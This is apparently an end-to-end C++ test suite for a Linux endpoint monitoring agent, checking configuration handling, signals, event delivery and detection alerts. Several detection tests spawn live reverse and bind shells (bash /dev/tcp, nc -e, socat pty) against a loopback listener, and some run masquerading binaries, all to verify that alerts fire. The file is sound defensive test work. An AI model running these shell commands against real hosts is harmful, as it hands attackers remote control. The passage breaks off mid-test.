  EXPECT_EQ(reasons, (std::map<std::string, int>{{"sequence_state_unreadable", 1},
                                                 {"signing_key_replaced", 1}}));
}

// A configuration the agent cannot run with ends it with the configuration status, which the unit
// does not restart, and leaves no heartbeat: the next start is not taken for a crash.
TEST_F(AgentE2E, AFatalConfigurationErrorIsNotTakenForACrash) {
  ASSERT_TRUE(base::WriteFileAtomic(
      dir_ / "tls.yaml", "kafka:\n  tls:\n    enabled: true\n    ca_file: /nonexistent/ca.pem\n",
      0600));
  {
    AgentProcess agent(dir_, {"-config", dir_ / "tls.yaml"});
    EXPECT_EQ(agent.Wait(10s), logger::kExitConfig) << agent.Output();
    EXPECT_NE(agent.Output().find("kafka publisher: kafka TLS: read CA file"), std::string::npos)
        << agent.Output();
    EXPECT_FALSE(std::filesystem::exists(dir_ / "ns/etc-kesti/agent-heartbeat"));
  }
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "good.yaml", "publisher:\n  mode: file\n", 0600));
  AgentProcess agent(dir_, {"-config", dir_ / "good.yaml"},
                     {"NORVA_EVENTS_DIR=" + (dir_ / "events")});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  EXPECT_EQ(agent.Output().find("REDÉMARRAGE INATTENDU"), std::string::npos) << agent.Output();
  agent.Signal(SIGTERM);
  EXPECT_EQ(agent.Wait(15s), 0) << agent.Output();
}

TEST_F(AgentE2E, ConfigurationThatNeverEndsOrNeverAnswersFailsAtOnce) {
  ASSERT_EQ(::mkfifo((dir_ / "fifo.yaml").c_str(), 0600), 0);
  for (const std::string& path : {std::string("/dev/zero"), dir_ / "fifo.yaml"}) {
    AgentProcess agent(dir_, {"-config", path});
    EXPECT_EQ(agent.Wait(5s), logger::kExitConfig) << path;
    EXPECT_NE(agent.Output().find("load config: " + path + ": not a regular file"),
              std::string::npos)
        << agent.Output();
  }
}

TEST_F(AgentE2E, HandWrittenKafkaConfigWithoutTuningKeysDelivers) {
  testing::MockBroker broker("cyber.raw");
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "min.yaml",
                                    "kafka:\n  topic: cyber.raw\nbuffer:\n  enabled: true\n"
                                    "  path: " +
                                        (dir_ / "buffer") + "\ncollection:\n  cpu_interval: 1s\n",
                                    0600));
  AgentProcess agent(dir_, {"-config", dir_ / "min.yaml", "-broker", broker.Bootstrap()});
  ASSERT_TRUE(agent.WaitForOutput("[kafka] connected to brokers")) << agent.Output();
  size_t delivered = 0;
  for (int i = 0; i < 60 && delivered < 2; ++i) {
    std::this_thread::sleep_for(250ms);
    delivered = numbersOn(broker).size();
  }
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();
  EXPECT_GE(delivered, 2u) << agent.Output();
}

TEST_F(AgentE2E, HangUpAndQuitStopInOrderUserSignalsAreIgnored) {
  // No broker and no buffer: what is collected is lost - and said.
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "bare.yaml",
                                    "collection:\n  cpu_interval: 100ms\nkafka:\n  brokers: []\n"
                                    "buffer:\n  enabled: false\n",
                                    0600));
  for (int stop : {SIGHUP, SIGQUIT}) {
    AgentProcess agent(dir_, {"-config", dir_ / "bare.yaml"});
    ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
    std::this_thread::sleep_for(500ms);
    agent.Signal(SIGUSR1);
    agent.Signal(SIGUSR2);
    EXPECT_EQ(agent.Wait(500ms), -1);  // still running
    agent.Signal(stop);
    ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();
    std::string out = agent.Output();
    EXPECT_NE(out.find("msg=\"[main] stopped\" sent=0 dropped="), std::string::npos) << out;
    EXPECT_EQ(out.find("msg=\"[main] stopped\" sent=0 dropped=0"), std::string::npos) << out;
    EXPECT_NE(out.find("level=WARN msg=\"[kafka] events discarded: no broker and no buffer\""),
              std::string::npos)
        << out;
  }
}

TEST_F(AgentE2E, StopDuringStartUpIsPrompt) {
  // The built-in configuration's broker does not answer: start-up waits for it, unless stopped.
  AgentProcess agent(dir_, {"-config", "/nonexistent.yaml"}, {"NORVA_KAFKA_BROKERS=127.0.0.1:1"});
  ASSERT_TRUE(agent.WaitForOutput("[main] démarrage")) << agent.Output();
  std::this_thread::sleep_for(300ms);
  auto stop = std::chrono::steady_clock::now();
  agent.Signal(SIGTERM);
  EXPECT_EQ(agent.Wait(8s), 0) << agent.Output();
  // Well before the 5 s the first connection may wait for the brokers (the stop takes a quarter
  // of a second on an idle machine, up to two on one loaded by the whole suite).
  EXPECT_LT(std::chrono::steady_clock::now() - stop, 4s) << agent.Output();
}

TEST_F(AgentE2E, InterruptStopsToo) {
  AgentProcess agent(dir_, {"-config", "/nonexistent.yaml"});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  agent.Signal(SIGINT);
  EXPECT_EQ(agent.Wait(2s), 0);
}

TEST_F(AgentE2E, BrokerFlagWinsOverEnvironment) {
  AgentProcess agent(dir_, {"--broker=127.0.0.1:19092", "-config", "/nonexistent.yaml"},
                     {"NORVA_KAFKA_BROKERS=127.0.0.1:29092"});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  EXPECT_NE(agent.Output().find("broker_recu=127.0.0.1:19092 broker_effectif=[127.0.0.1:19092]"),
            std::string::npos)
      << agent.Output();
  agent.Signal(SIGTERM);
  EXPECT_EQ(agent.Wait(2s), 0);
}

TEST_F(AgentE2E, JsonLogsKeepPlainLinesPlain) {
  ASSERT_TRUE(base::WriteFileAtomic(
      dir_ / "cfg.yaml", "collection:\n  cpu_interval: 0s\nkafka:\n  brokers: [h:1]\n", 0600));
  AgentProcess agent(dir_, {"-config", dir_ / "cfg.yaml"}, {"NORVA_JSON_LOGS=1"});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(2s), 0);
  std::string out = agent.Output();
  bool saw_start = false, saw_plain = false;
  size_t pos = 0;
  while (pos < out.size()) {
    size_t nl = out.find('\n', pos);
    std::string line = out.substr(pos, nl - pos);
    pos = nl + 1;
    if (line.find("[protect]") != std::string::npos) continue;  // before logging is set up
    if (!line.starts_with("{")) {
      // Plain lines stay plain text after their time, among them the non-positive interval
      // notice.
      static const std::regex plain(R"(^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d\.\d{3}Z (\[.*))");
      std::smatch m;
      ASSERT_TRUE(std::regex_match(line, m, plain)) << line;
      saw_plain = saw_plain || m[1].str().starts_with("[config] collection.cpu_interval=\"0s\"");
      continue;
    }
    auto rec = nlohmann::json::parse(line);
    if (rec["msg"] == "[main] démarrage") {
      saw_start = true;
      EXPECT_EQ(rec["broker_effectif"], nlohmann::json::array({"h:1"}));
      EXPECT_EQ(rec["build"], "dev");
    }
  }
  EXPECT_TRUE(saw_start) << out;
  EXPECT_TRUE(saw_plain) << out;
}

TEST_F(AgentE2E, InvalidYamlIsFatal) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "bad.yaml", "agent: [\n  location: x\n", 0600));
  AgentProcess agent(dir_, {"-config", dir_ / "bad.yaml"});
  EXPECT_EQ(agent.Wait(5s), logger::kExitConfig);
  EXPECT_NE(agent.Output().find("Z load config: "), std::string::npos) << agent.Output();
}

TEST_F(AgentE2E, FlagErrorsAndHelp) {
  const std::pair<std::vector<std::string>, std::string> mistakes[] = {
      {{"-nope"}, "flag provided but not defined: -nope"},
      // A configuration path without -config is no silent start on the built-in one.
      {{"agent.yaml"}, "unexpected argument: agent.yaml"},
  };
  for (const auto& [args, error] : mistakes) {
    AgentProcess agent(dir_, args);
    EXPECT_EQ(agent.Wait(5s), 2);
    EXPECT_NE(agent.Output().find(error), std::string::npos) << agent.Output();
    EXPECT_NE(agent.Output().find("Usage of "), std::string::npos);
  }
  AgentProcess agent(dir_, {"--help"});
  EXPECT_EQ(agent.Wait(5s), 0);
  EXPECT_NE(agent.Output().find("-service string"), std::string::npos);
}

TEST_F(AgentE2E, UnknownServiceActionListsValidOnes) {
  AgentProcess agent(dir_, {"-service", "reload"});
  EXPECT_EQ(agent.Wait(5s), 1);
  EXPECT_NE(agent.Output().find("service reload: "), std::string::npos) << agent.Output();
  EXPECT_NE(agent.Output().find("(actions valides: [start stop restart install uninstall])"),
            std::string::npos);
}

TEST_F(AgentE2E, NoArgumentsAndNoConfigShowsTheGuide) {
  AgentProcess agent(dir_, {}, {}, "\n");
  EXPECT_EQ(agent.Wait(5s), 0);
  std::string out = agent.Output();
  EXPECT_NE(out.find("Kesti Agent  -  NORVA"), std::string::npos) << out;
  EXPECT_NE(out.find("Cet executable est un SERVICE : il ne se lance pas"), std::string::npos);
  EXPECT_NE(out.find("Appuyez sur Entree pour fermer..."), std::string::npos);
  EXPECT_EQ(out.find("[main] démarrage"), std::string::npos);
  // The commands that exist, no script that does not.
  EXPECT_NE(out.find("kesti-agent -service install -config /etc/kesti/agent.yaml"),
            std::string::npos);
  EXPECT_NE(out.find("apt install ./kesti-agent_0.2.0_amd64.deb"), std::string::npos);
  EXPECT_EQ(out.find(".sh"), std::string::npos) << out;
}

TEST_F(AgentE2E, NoArgumentsWithConfigInWorkingDirectoryRuns) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "config.yaml", "agent:\n  location: Lab\n", 0600));
  AgentProcess agent(dir_, {});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  agent.Signal(SIGTERM);
  EXPECT_EQ(agent.Wait(2s), 0);
}

// A program started while the agent runs: a unique argument marks it.
class Marked {
 public:
  explicit Marked(std::vector<std::string> argv) : pid_(testing::Spawn(std::move(argv))) {}
  ~Marked() {
    // Once waited for, the number may be another process's: it is not signalled.
    if (waited_ || pid_ <= 0) return;
    ::kill(pid_, SIGKILL);
    ::waitpid(pid_, nullptr, 0);
  }
  pid_t Pid() const { return pid_; }
  void Wait() {
    if (!waited_ && pid_ > 0) ::waitpid(pid_, nullptr, 0);
    waited_ = true;
  }

 private:
  pid_t pid_;
  bool waited_ = false;
};

// A burst of a thousand short processes, under the service manager's default limit of 1024
// descriptors: every start is delivered with its command line, the poll's list going on in
// numbered continuation parts, and no descriptor runs out.
TEST_F(AgentE2E, ABurstOfAThousandProcessesIsDeliveredWhole) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "burst.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "collection:\n  cpu_interval: 1h\n  memory_interval: 1h\n"
                                    "  disk_interval: 1h\n  procevents_interval: 10s\n",
                                    0600));
  const std::string events = dir_ / "events";
  AgentProcess agent(dir_, {"-config", dir_ / "burst.yaml"}, {"NORVA_EVENTS_DIR=" + events}, "",
                     {"/usr/bin/prlimit", "--nofile=1024:1024", "--"});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(eventsHold(events, {"\"source\":\"processevents\""}, 30s)) << agent.Output();
  constexpr int kBurst = 1000;
  const std::string mark = "kesti-burst-" + std::to_string(::getpid()) + "-";
  // Started all at once, then waited for: the burst lands within one or two polls even on a
  // loaded machine, where starting each after the previous one ended spread it over several.
  {
    std::vector<std::unique_ptr<Marked>> burst;
    for (int i = 0; i < kBurst; ++i) {
      burst.push_back(std::make_unique<Marked>(
          std::vector<std::string>{"/bin/true", mark + std::to_string(i)}));
    }
    for (auto& m : burst) m->Wait();
  }
  ASSERT_TRUE(waitUntil([&] { return eventCount(events, "/bin/true " + mark) >= kBurst; }, 60s))
      << eventCount(events, "/bin/true " + mark) << " of " << kBurst;
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();

  std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  std::set<std::string> seen;
  size_t most_parts = 1;
  for (const auto& ev : readSignedEvents(events, key)) {
    if (ev["source"] != "processevents" || !ev["details"]["events"].is_array()) continue;
    const auto& d = ev["details"];
    if (d.contains("parts")) {
      most_parts = std::max<size_t>(most_parts, d["parts"].get<size_t>());
      EXPECT_LE(d["part"].get<size_t>(), d["parts"].get<size_t>());
    }
    EXPECT_FALSE(d.contains("unlisted_count")) << "nothing shed below the budget";
    for (const auto& e : d["events"]) {
      if (e["action"] != "exec" || !e.contains("cmdline")) continue;
      const std::string cmdline = e["cmdline"];
      if (cmdline.starts_with("/bin/true " + mark)) seen.insert(cmdline);
    }
  }
  EXPECT_EQ(seen.size(), static_cast<size_t>(kBurst));
  EXPECT_GT(most_parts, 1u) << "a poll's list went on in continuation parts";
  EXPECT_EQ(agent.Output().find("Too many open files"), std::string::npos) << agent.Output();
}

TEST_F(AgentE2E, ProcessStartsAndExitsAreReportedRedactedAndLearnt) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "proc.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "collection:\n  cpu_interval: 1h\n  memory_interval: 1h\n"
                                    "  disk_interval: 1h\n  process_interval: 1s\n"
                                    "  procevents_interval: 1s\n",
                                    0600));
  // A copy of sleep run from /dev/shm, the way a dropper would be.
  std::string shm = "/dev/shm/kesti-e2e-" + std::to_string(::getpid());
  std::filesystem::create_directories(shm);
  struct Cleanup {
    std::string dir;
    ~Cleanup() { std::filesystem::remove_all(dir); }
  } cleanup{shm};
  std::filesystem::copy_file("/usr/bin/sleep", shm + "/sleep");
  // A script run by an interpreter and a library preloaded, both from there.
  ASSERT_TRUE(base::WriteFileAtomic(shm + "/x.sh", "sleep 2.7\n", 0755));
  std::filesystem::copy_file("/usr/lib/x86_64-linux-gnu/libm.so.6", shm + "/libm.so.6");

  const std::string events = dir_ / "events";
  AgentProcess agent(dir_, {"-config", dir_ / "proc.yaml"}, {"NORVA_EVENTS_DIR=" + events});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  // Past the baseline poll: its report is out.
  ASSERT_TRUE(eventsHold(events, {"\"source\":\"processevents\""})) << agent.Output();
  Marked marked({"/usr/bin/sleep", "3.21"});
  Marked secret({"/bin/sh", "-c", "sleep 3", "sh", "--password", "hunter2", "token=tok-9f8e"});
  Marked dropper({shm + "/sleep", "2.5"});
  Marked script({"/bin/bash", shm + "/x.sh"});
  Marked preload({"/usr/bin/env", "LD_PRELOAD=" + shm + "/libm.so.6", "/usr/bin/sleep", "2.6"});
  Marked brief({"/bin/true", "kesti-brief"});  // gone within a millisecond
  // A library preloaded into a program gone within a millisecond: /proc no longer has its
  // environment, the probe read it at the exec.
  Marked brief_preload(
      {"/usr/bin/env", "LD_PRELOAD=" + shm + "/libm.so.6", "/bin/true", "kesti-brief-preload"});
  marked.Wait();
  // The exit is reported at the poll after it.
  EXPECT_TRUE(
      eventsHold(events, {"\"action\":\"exit\",\"pid\":" + std::to_string(marked.Pid()) + ","}))
      << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(12s), 0) << agent.Output();

  std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  std::vector<std::string> lines;
  auto evs = readSignedEvents(events, key, &lines);
  nlohmann::json exec, exit, secret_exec, brief_exec, brief_exit;
  const bool live =
      agent.Output().find("[processevents] source: process connector") != std::string::npos;
  const bool probe = [&] {
    const std::string out = agent.Output();
    const size_t at = out.find("[processevents] source: ");
    if (at == std::string::npos) return false;
    const std::string line = out.substr(at, out.find_first_of("(\n", at) - at);
    return line.find("eBPF exec") != std::string::npos;
  }();
  bool high = false, snapshot = false;
  std::map<pid_t, std::string> temp_paths;
  for (size_t i = 0; i < evs.size(); ++i) {
    const auto& ev = evs[i];
    EXPECT_EQ(ev["sequence_number"], i + 1);
    EXPECT_EQ(lines[i].find("hunter2"), std::string::npos) << lines[i];
    EXPECT_EQ(lines[i].find("tok-9f8e"), std::string::npos) << lines[i];
    if (ev["source"] == "process") snapshot = true;
    if (ev["source"] != "processevents") continue;
    EXPECT_EQ(ev["event_type"], "process");
    // The deduplicator passes a poll that repeats an alert as INFO, saying what it would have been.
    const std::string severity =
        ev["details"].value("repeated_alert", ev["severity"].get<std::string>());
    for (const auto& e :
         ev["details"]["events"].is_array() ? ev["details"]["events"] : nlohmann::json::array()) {
      if (e["pid"] == marked.Pid()) (e["action"] == "exec" ? exec : exit) = e;
      if (e["pid"] == secret.Pid() && e["action"] == "exec") secret_exec = e;
      if (e["pid"] == brief.Pid()) (e["action"] == "exec" ? brief_exec : brief_exit) = e;
      if (e["action"] == "exec" && e.contains("temp_path") && severity == "HIGH") {
        temp_paths[e["pid"].get<pid_t>()] = e["temp_path"];
      }
      if (e["pid"] == dropper.Pid() && e["action"] == "exec") {
        EXPECT_EQ(e["from_temp_dir"], true);
        EXPECT_EQ(severity, "HIGH");
        high = true;
      }
    }
  }
  EXPECT_TRUE(snapshot);
  EXPECT_TRUE(high);
  EXPECT_EQ(temp_paths[script.Pid()], shm + "/x.sh") << agent.Output();
  EXPECT_EQ(temp_paths[preload.Pid()], shm + "/libm.so.6");
  ASSERT_FALSE(exec.is_null()) << agent.Output();
  EXPECT_EQ(exec["name"], "sleep");
  EXPECT_EQ(exec["exe"], "/usr/bin/sleep");
  EXPECT_EQ(exec["cmdline"], "/usr/bin/sleep 3.21");
  EXPECT_EQ(exec["username"], "root");
  EXPECT_FALSE(exec["ancestry"].empty());
  EXPECT_EQ(exec["ancestry"].back(), "e2e_test");  // this test is its parent
  ASSERT_FALSE(exit.is_null());
  EXPECT_GE(exit["lifetime_ms"].get<int64_t>(), 3000);
  ASSERT_FALSE(secret_exec.is_null());
  EXPECT_EQ(secret_exec["cmdline"], "/bin/sh -c sleep 3 sh --password [REDACTED] token=[REDACTED]");

  if (live || probe) {
    EXPECT_EQ(brief_exec["cmdline"], "/bin/true kesti-brief");
    EXPECT_EQ(brief_exec["exe"], "/usr/bin/true");
  }
  if (live) {
    EXPECT_GE(brief_exit["lifetime_ms"].get<int64_t>(), 1);
  }
  if (probe) {
    EXPECT_EQ(temp_paths[brief_preload.Pid()], shm + "/libm.so.6") << agent.Output();
  }

  auto profile = nlohmann::json::parse(*base::ReadFile(dir_ / "ns/etc-kesti/profile.json"));
  EXPECT_GE(profile["seen"]["process_name"]["sleep"].get<int>(), 1);
  EXPECT_TRUE(profile["total"].contains("username"));
}

// Whether the agent's file watch covers home: a start-up file written there until its alert is
// out (the watch is set up after the agent says it runs).
bool homeWatched(const std::string& home, const std::string& events) {
  for (int i = 0; i < 40; ++i) {
    if (!base::WriteFileAtomic(home + "/.bashrc", "# " + std::to_string(i) + "\n", 0600)) {
      return false;
    }
    if (eventsHold(events, {home + "/.bashrc", "T1546.004"}, 1s)) return true;
  }
  return false;
}

// Masquerading (T1036.005): a copy of a shell under a directory of dots, a program named as a
// kernel thread, a daemon's name on a program outside the system directories; each start is a
// HIGH entry saying why, and the system's own sleep beside them is none.
TEST_F(AgentE2E, ProgramsPosingAsTheSystemAreFlagged) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "masq.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "collection:\n  procevents_interval: 1s\n",
                                    0600));
  const std::string hide = dir_ / "ns/home/.../";
  std::filesystem::create_directories(hide);
  std::filesystem::copy_file("/usr/bin/dash", hide + "sh");
  std::filesystem::copy_file("/usr/bin/sleep", dir_ / "ns/home/sshd");
  const std::string events = dir_ / "events";
  AgentProcess agent(dir_, {"-config", dir_ / "masq.yaml"}, {"NORVA_EVENTS_DIR=" + events});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(eventsHold(events, {"\"source\":\"processevents\""})) << agent.Output();
  struct Case {
    std::vector<std::string> argv;
    bool flagged;
    pid_t pid = 0;
  } cases[] = {
      {{hide + "sh", "-c", "sleep 0.1"}, true},
      {{"/bin/bash", "-c", "exec -a '[kworker/0:1]' /usr/bin/sleep 0.1"}, true},
      {{dir_ / "ns/home/sshd", "0.1"}, true},
      {{"/usr/bin/sleep", "0.1"}, false},
  };
  // One after the other, each in a later report than the one before: a finding on another
  // program is a new alert, never a repeat of the previous one.
  for (auto& c : cases) {
    Marked run(c.argv);
    c.pid = run.Pid();
    run.Wait();
    ASSERT_TRUE(eventsHold(events, {"\"pid\":" + std::to_string(c.pid) + ","})) << c.argv[0];
  }
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
  const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  std::map<pid_t, std::pair<std::string, std::string>> seen;  // pid: masquerade, severity
  for (const auto& ev : readSignedEvents(events, key)) {
    if (ev["source"] != "processevents" || !ev["details"]["events"].is_array()) continue;
    for (const auto& e : ev["details"]["events"]) {
      if (e["action"] != "exec") continue;
      auto& s = seen[e["pid"].get<pid_t>()];
      if (e.contains("masquerade")) s = {e["masquerade"], ev["severity"].get<std::string>()};
    }
  }
  for (const auto& c : cases) {
    ASSERT_TRUE(seen.contains(c.pid)) << c.argv[0];
    EXPECT_EQ(!seen[c.pid].first.empty(), c.flagged) << c.argv[0] << ": " << seen[c.pid].first;
    if (c.flagged) {
      EXPECT_EQ(seen[c.pid].second, "HIGH") << c.argv[0];
    }
  }
}

// TCP listeners on loopback that accept every connection and hold it open until they go.
class HeldConnections {
 public:
  HeldConnections() {
    fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    ::bind(fd_, reinterpret_cast<sockaddr*>(&a), sizeof a);
    ::listen(fd_, 16);
    socklen_t len = sizeof a;
    ::getsockname(fd_, reinterpret_cast<sockaddr*>(&a), &len);
    port_ = ntohs(a.sin_port);
    thread_ = std::jthread([this](std::stop_token t) {
      while (!t.stop_requested()) {
        pollfd p{fd_, POLLIN, 0};
        if (::poll(&p, 1, 20) <= 0) continue;
        if (int c = ::accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC); c >= 0) held_.push_back(c);
      }
    });
  }
  ~HeldConnections() {
    thread_ = {};
    for (int c : held_) ::close(c);
    ::close(fd_);
  }
  uint16_t Port() const { return port_; }

 private:
  int fd_ = -1;
  uint16_t port_ = 0;
  std::vector<int> held_;  // the accepting thread's alone until it is joined
  std::jthread thread_;
};

// Shells served over the network (T1059.004): a reverse shell by bash's /dev/tcp, by nc -e, by
// socat on a terminal, and a bind shell, each a HIGH start naming its peer; a shell of the test's
// own, and a program that is no shell on a socket, are none.
TEST_F(AgentE2E, ShellsOnSocketsAreAlertedWithTheirPeer) {
  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "shell.yaml",
                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
                                    "collection:\n  procevents_interval: 1s\n",
                                    0600));
  HeldConnections attacker;
  const std::string at = "127.0.0.1:" + std::to_string(attacker.Port());
  const std::string events = dir_ / "events";
  AgentProcess agent(dir_, {"-config", dir_ / "shell.yaml"}, {"NORVA_EVENTS_DIR=" + events});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(eventsHold(events, {"\"source\":\"processevents\""})) << agent.Output();
  const std::string dev_tcp = "/dev/tcp/127.0.0.1/" + std::to_string(attacker.Port());
  struct Case {
    std::string name;
    std::vector<std::string> argv;
    std::string shell;  // the shell's program; "" when no alert is due
    std::string peer;
  } cases[] = {
      {"bash /dev/tcp",
       {"/bin/bash", "-c", "exec /bin/bash -i >& " + dev_tcp + " 0>&1"},
       "/usr/bin/bash",
       at},
      {"nc -e",
       {"/usr/bin/nc.traditional", "-e", "/bin/sh", "127.0.0.1", std::to_string(attacker.Port())},
       "/usr/bin/dash",
       at},
      {"socat pty",
       {"/usr/bin/socat", "exec:/bin/bash -li,pty,stderr", "tcp:" + at},
       "/usr/bin/bash",
       at},
      {"not a shell", {"/bin/bash", "-c", "exec /usr/bin/sleep 30 < " + dev_tcp}, "", ""},
      {"own shell", {"/bin/bash", "-c", "sleep 30"}, "", ""},
  };
  std::vector<std::unique_ptr<Marked>> running;
  for (const auto& c : cases) running.push_back(std::make_unique<Marked>(c.argv));
  // A bind shell, and the connection that reaches it.
  int bind_port = 0;
  {
    HeldConnections probe;  // a free port, given back at once
    bind_port = probe.Port() + 1;
  }
  running.push_back(std::make_unique<Marked>(std::vector<std::string>{
      "/usr/bin/nc.traditional", "-l", "-p", std::to_string(bind_port), "-e", "/bin/bash"}));
  int client = -1;
  for (int i = 0; i < 200 && client < 0; ++i) {
    client = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    a.sin_port = htons(static_cast<uint16_t>(bind_port));
    if (::connect(client, reinterpret_cast<sockaddr*>(&a), sizeof a) != 0) {
      ::close(client);
      client = -1;
      std::this_thread::sleep_for(10ms);  // until nc listens
    }
  }
  ASSERT_GE(client, 0);
  sockaddr_in mine{};
  socklen_t len = sizeof mine;
  ::getsockname(client, reinterpret_cast<sockaddr*>(&mine), &len);
  const std::string client_at = "127.0.0.1:" + std::to_string(ntohs(mine.sin_port));
  ASSERT_TRUE(eventsHold(events, {"\"peer\":\"" + client_at + "\""})) << agent.Output();
  for (const auto& c : cases) {
    if (!c.shell.empty()) {
      ASSERT_TRUE(eventsHold(events, {"\"exe\":\"" + c.shell + "\"", "\"peer\":\"" + c.peer}))
          << c.name;
    }
  }
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
  ::close(client);
  const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  std::map<std::string, int> shells_by_peer;  // "exe peer": HIGH entries
  std::set<std::string> flagged_programs;
  for (const auto& ev : readSignedEvents(events, key)) {
    if (ev["source"] != "processevents" || !ev["details"]["events"].is_array()) continue;
    for (const auto& e : ev["details"]["events"]) {
      if (!e.contains("socket_shell")) continue;
      EXPECT_EQ(ev["severity"], "HIGH");
      EXPECT_EQ(e["mitre_technique"], "T1059.004");
      shells_by_peer[e["exe"].get<std::string>() + " " +
                     e["socket_shell"]["peer"].get<std::string>()]++;
      flagged_programs.insert(e["cmdline"].get<std::string>());
    }
  }
  EXPECT_GE(shells_by_peer["/usr/bin/bash " + client_at], 1) << "the bind shell";
  for (const auto& c : cases) {
    if (c.shell.empty()) {
      for (const auto& p : flagged_programs) {
        EXPECT_EQ(p.find("sleep 30"), std::string::npos) << c.name << ": " << p;
      }
    }
  }
}

// A set-user-ID or set-group-ID bit set on a file (T1548.001) is a HIGH alert naming the file and
// the process, unless a package manager sets it; a plain execute bit is none.
TEST_F(AgentE2E, ASetuidOrSetgidBitSetIsAlerted) {
  ASSERT_TRUE(base::WriteFileAtomic(
      dir_ / "suid.yaml", "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n", 0600));
  const std::string home = dir_ / "ns/home";  // the agent's HOME: ~/Downloads is watched
  std::filesystem::create_directories(home + "/Downloads");
  std::filesystem::copy_file("/usr/bin/chmod", home + "/dpkg");  // as a package manager is named
  struct Case {
    std::string file, mode, chmod;
    bool alert;
  } cases[] = {
      {"Downloads/sh-root", "u+xs", "/usr/bin/chmod", true},
      {"Downloads/group-tool", "g+xs", "/usr/bin/chmod", true},
      {"Downloads/plain", "+x", "/usr/bin/chmod", false},
      {"Downloads/packaged", "u+s", home + "/dpkg", false},
  };
  for (const auto& c : cases) {
    ASSERT_TRUE(base::WriteFileAtomic(home + "/" + c.file, "#!/bin/sh\n", 0644));
  }
  const std::string events = dir_ / "events";
  AgentProcess agent(dir_, {"-config", dir_ / "suid.yaml"}, {"NORVA_EVENTS_DIR=" + events});
  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
  ASSERT_TRUE(homeWatched(home, events)) << agent.Output();
  // Past the process list's baseline: from then on, every exec is in the registry.
  ASSERT_TRUE(eventsHold(events, {"\"source\":\"processevents\""})) << agent.Output();
  std::vector<pid_t> pids;
  for (const auto& c : cases) {
    Marked run({c.chmod, c.mode, home + "/" + c.file});
    pids.push_back(run.Pid());
    run.Wait();
  }
  ASSERT_TRUE(eventsHold(events, {"\"path\":\"" + home + "/Downloads/group-tool\"", "T1548.001"}))
      << agent.Output();
  agent.Signal(SIGTERM);
  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
  const std::string key = *base::ReadFile(dir_ / "ns/etc-kesti/agent.key");
  std::map<std::string, nlohmann::json> alerts;
  for (const auto& ev : readSignedEvents(events, key)) {
    if (ev["details"].value("signal_type", "") == "setuid_set") {
      alerts[ev["details"]["path"].get<std::string>()] = ev;
    }
  }
  for (size_t i = 0; i < std::size(cases); ++i) {
    const auto& c = cases[i];
    auto it = alerts.find(home + "/" + c.file);
    ASSERT_EQ(it != alerts.end(), c.alert) << c.file;
    if (!c.alert) continue;
    EXPECT_EQ(it->second["severity"], "HIGH");
    EXPECT_EQ(it->second["details"]["mitre_technique"], "T1548.001");
    EXPECT_EQ(it->second["details"]["attribution"]["pid"], pids[i]) << it->second.dump();
  }
}

// A file downloaded to a temporary directory, then made executable or run (T1105): one HIGH
// alert naming the downloader and the step after it; a file copied there and made executable is
// none.
TEST_F(AgentE2E, ADownloadToATemporaryDirectoryThenRunIsAlerted) {
  ASSERT_TRUE(base::WriteFileAtomic(
      dir_ / "dl.yaml", "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n", 0600));
  const std::string home = dir_ / "ns/home";
  std::filesystem::create_directories(home);
  const std::string shm = "/dev/shm/kesti-e2e-dl-" + std::to_string(::getpid());
  std::filesystem::create_directories(shm);
  struct Cleanup {
